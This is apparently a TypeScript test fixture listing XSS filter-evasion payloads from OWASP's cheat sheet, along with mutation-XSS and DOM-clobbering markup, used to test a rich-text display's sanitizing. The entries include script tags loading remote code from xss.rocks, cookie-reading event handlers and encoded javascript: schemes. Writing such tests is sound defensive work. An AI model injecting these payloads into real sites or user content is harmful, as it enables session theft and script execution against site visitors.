// Hostile markup that members' texts may hold: payloads from OWASP's XSS
// filter-evasion cheat sheet, mutation XSS, and names that would shadow the
// document's own members (DOM clobbering). Shared by the unit tests of the
// rich-text display and the end-to-end hostile-content test.
export const HOSTILE_PAYLOADS: readonly (readonly [name: string, markup: string])[] = [
  ['script with a source', '<SCRIPT SRC=https://xss.rocks/xss.js></SCRIPT>'],
  ['javascript: picture', `<IMG SRC="javascript:alert('XSS');">`],
  ['mixed-case scheme', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
  ['grave accents', '<IMG SRC=`javascript:alert("XSS")`>'],
  ['malformed picture tag', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
  ['handler on a link', '<a onmouseover="alert(document.cookie)">xxs link</a>'],
  ['handler on a picture', `<IMG SRC=# onmouseover="alert('xxs')">`],
  ['error handler', '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>'],
  [
    'decimal references in a handler',
    '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  ],
  [
    'decimal references in a scheme',
    '<a href="#">x</a><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">y</a>',
  ],
  [
    'hexadecimal references in a scheme',
    '<a href="#">x</a><a href="&#x6a;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3a;alert(1)">y</a>',
  ],
  ['embedded tab', `<a href="#">x</a><a href="jav&#x09;ascript:alert('XSS');">y</a>`],
  ['embedded newline', `<a href="#">x</a><a href="jav&#x0A;ascript:alert('XSS');">y</a>`],
  ['leading control characters', `<a href="#">x</a><a href=" &#14;  javascript:alert(1);">y</a>`],
  ['slash before an attribute', '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>'],
  ['odd characters before a handler', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
  ['extra open brackets', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
  ['unclosed script', '<SCRIPT SRC=http://xss.rocks/xss.js?< B >'],
  ['unclosed frame', '<iframe src=http://xss.rocks/scriptlet.html <'],
  ['end of title', '</TITLE><SCRIPT>alert("XSS");</SCRIPT>'],
  ['picture input', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
  ['body background', `<BODY BACKGROUND="javascript:alert('XSS')">`],
  ['svg load handler', `<svg/onload=alert('XSS')>`],
  [
    'style sheet',
    `<STYLE>li {list-style-image: url("javascript:alert(1)");}</STYLE><UL><LI>XSS</br>`,
  ],
  ['vbscript', `<a href="#">x</a><a href='vbscript:msgbox("XSS")'>y</a>`],
  ['meta refresh', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
  ['style expression', `<DIV STYLE="width: expression(alert('XSS'));">x</DIV>`],
  ['base address', `<BASE HREF="javascript:alert('XSS');//">`],
  ['object', '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>'],
  ['embed', '<EMBED SRC="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" type="image/svg+xml">'],
  [
    'data: page',
    '<a href="#">x</a><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">y</a>',
  ],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'form and svg mutation',
    '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  ],
  ['a custom element', '<zanteko-evil onclick="alert(1)">x</zanteko-evil>'],
  [
    'one of the app’s own components',
    '<ion-modal is-open="true"><p>over everything</p></ion-modal>',
  ],
  ['a picture named createElement', '<img src="https://site.test/a.png" name="createElement">'],
  ['a form named querySelector', '<form name="querySelector"><input name="x"></form>'],
  [
    'a picture with the id getElementById',
    '<img src="https://site.test/a.png" id="getElementById">',
  ],
  ['an embed named getElementById', '<embed name="getElementById" src="https://site.test/x">'],
  ['a picture named cookie', '<img src="https://site.test/a.png" name="cookie">'],
  [
    'nested clobbering',
    '<a id="defaultView"></a><a id="defaultView" name="location" href="https://x.test">x</a>',
  ],
];
